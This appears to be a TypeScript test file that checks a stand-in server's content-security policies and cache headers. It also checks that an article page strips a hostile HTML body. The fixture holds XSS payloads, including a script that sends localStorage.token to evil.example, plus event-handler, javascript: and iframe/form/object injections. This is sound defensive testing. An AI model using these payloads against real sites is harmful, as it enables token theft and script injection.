// The policies of the pages the stand-in serves itself, the shared article
// page with a hostile body, and the caching of the built client's files.
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { TestServer } from './helpers';

let s: TestServer;
let dist = '';
beforeAll(async () => {
  dist = mkdtempSync(join(tmpdir(), 'cl-dist-'));
  mkdirSync(join(dist, 'assets'));
  mkdirSync(join(dist, 'image', 'aimage'), { recursive: true });
  writeFileSync(join(dist, 'index.html'), '<!doctype html><title>x</title><script type="module" src="/assets/index-AbC12_-x.js"></script>');
  for (const f of ['assets/index-AbC12_-x.js', 'assets/leaflet-Dq3z9pQk.css', 'sw.js', 'manifest.webmanifest', 'favicon.png', 'image/aimage/wfenxiang.png', 'notes.txt']) writeFileSync(join(dist, f), 'x');
  s = new TestServer();
  await s.start({ distDir: dist, config: { publicOrigin: 'https://cl.example.org', corsOrigins: 'null, http://localhost:5173' } });
});
afterAll(async () => {
  await s.stop();
  rmSync(dist, { recursive: true, force: true });
});

const policyOf = async (path: string) => {
  const r = await s.raw(path);
  return { r, csp: r.headers.get('content-security-policy') ?? '' };
};
const directives = (csp: string) =>
  new Map(csp.split(/;\s*/).map((d) => [d.split(' ')[0], d.includes(' ') ? d.slice(d.indexOf(' ') + 1) : ''] as [string, string]));

describe('sub-app pages', () => {
  const CLIENTS = 'frame-ancestors https://cl.example.org http://localhost:5173';
  it.each(['/storeIn/runner.html', '/storeIn/apps/sdk30101/index.html', '/storeIn/apps/sdk30101/icon.png', '/storeIn/apps/nope/index.html'])(
    '%s runs sandboxed in an opaque origin, framed by the client only',
    async (path) => {
      const { csp } = await policyOf(path);
      const d = directives(csp);
      expect(d.get('sandbox')).toBe('allow-scripts allow-forms');
      expect(csp).not.toContain('allow-same-origin');
      expect(`frame-ancestors ${d.get('frame-ancestors')}`).toBe(CLIENTS);
      expect(d.get('default-src')).toBe("'none'");
    },
  );

  it('lets the bill page run exactly its own inline script', async () => {
    const { r, csp } = await policyOf('/storeIn/apps/sdk30101/index.html');
    expect(r.body).toContain('<script>');
    expect(directives(csp).get('script-src')).toMatch(/^'sha256-[A-Za-z0-9+/=]+'$/);
  });
});

describe('the shared article page', () => {
  const HOSTILE = `<p>正文</p><script>fetch('https://evil.example/?t='+localStorage.token)</script>
<img src="x" onerror="alert(1)"><a href="javascript:alert(2)">链接</a><iframe src="https://evil.example"></iframe>
<form action="https://evil.example"><input name="p"></form><svg><script>alert(3)</script></svg><p style="position:fixed" class="toast">x</p>
<object data="https://evil.example/x.swf"></object><img src="data:image/png;base64,iVBORw0KGgo=" alt="点"><a href="data:text/html,<script>alert(4)</script>">d</a>`;

  it('writes a hostile body without its scripts, handlers, frames, forms or script addresses', async () => {
    s.app.standIn.db.prepare("UPDATE news SET chapter = ? WHERE news_id = 'n05001'").run(HOSTILE);
    const { r, csp } = await policyOf('/cms/Article_detail.html?newsId=n05001');
    expect(r.http).toBe(200);
    const page = r.body as string;
    expect(page).toContain('<p>正文</p>');
    expect(page).toContain('src="data:image/png;base64,iVBORw0KGgo="');
    for (const bad of ['evil.example', 'onerror', 'javascript:', '<iframe', '<form', '<input', '<svg', '<object', 'alert(', 'data:text/html', 'position:fixed', 'class="toast"'])
      expect([bad, page.includes(bad)]).toEqual([bad, false]);
    const d = directives(csp);
    expect(d.get('default-src')).toBe("'none'");
    expect(d.has('script-src')).toBe(false);
    expect(d.get('sandbox')).toBe('');
    expect(d.get('frame-ancestors')).toBe('https://cl.example.org http://localhost:5173');
  });
});

describe('every other page of the stand-in', () => {
  it.each([
    ['/media/videos/n05001', 200],
    ['/media/videos/none', 404],
    ['/cms/Article_detail.html?newsId=none', 404],
    ['/storeIn/', 200],
  ])('%s has a strict policy of its own and runs no script', async (path, http) => {
    const { r, csp } = await policyOf(path);
    expect(r.http).toBe(http);
    expect(r.headers.get('content-type')).toMatch(/^text\/html/);
    const d = directives(csp);
    expect(d.get('default-src')).toBe("'none'");
    expect(d.has('script-src')).toBe(false);
    expect(d.get('style-src')).toMatch(/^'sha256-[^']+'( 'sha256-[^']+')*$/);
    expect(d.has('sandbox')).toBe(true);
    expect(d.get('frame-ancestors')).toBeDefined();
    // every style of the page is its own <style> block, none in attributes (no 'unsafe-inline' for them)
    expect(r.body).not.toMatch(/\sstyle="/);
  });
});

describe('caching of the built client', () => {
  it.each([
    ['/assets/index-AbC12_-x.js', 'public, max-age=31536000, immutable'],
    ['/assets/leaflet-Dq3z9pQk.css', 'public, max-age=31536000, immutable'],
    ['/', 'no-cache'],
    ['/index.html', 'no-cache'],
    ['/sw.js', 'no-cache'],
    ['/manifest.webmanifest', 'no-cache'],
    ['/settings.json', 'no-cache'],
    ['/favicon.png', 'public, max-age=86400'],
    ['/image/aimage/wfenxiang.png', 'public, max-age=86400'],
    ['/notes.txt', 'public, max-age=0'],
  ])('%s goes out with %s', async (path, want) => {
    const r = await s.raw(path);
    expect(r.http).toBe(200);
    expect(r.headers.get('cache-control')).toBe(want);
  });
});
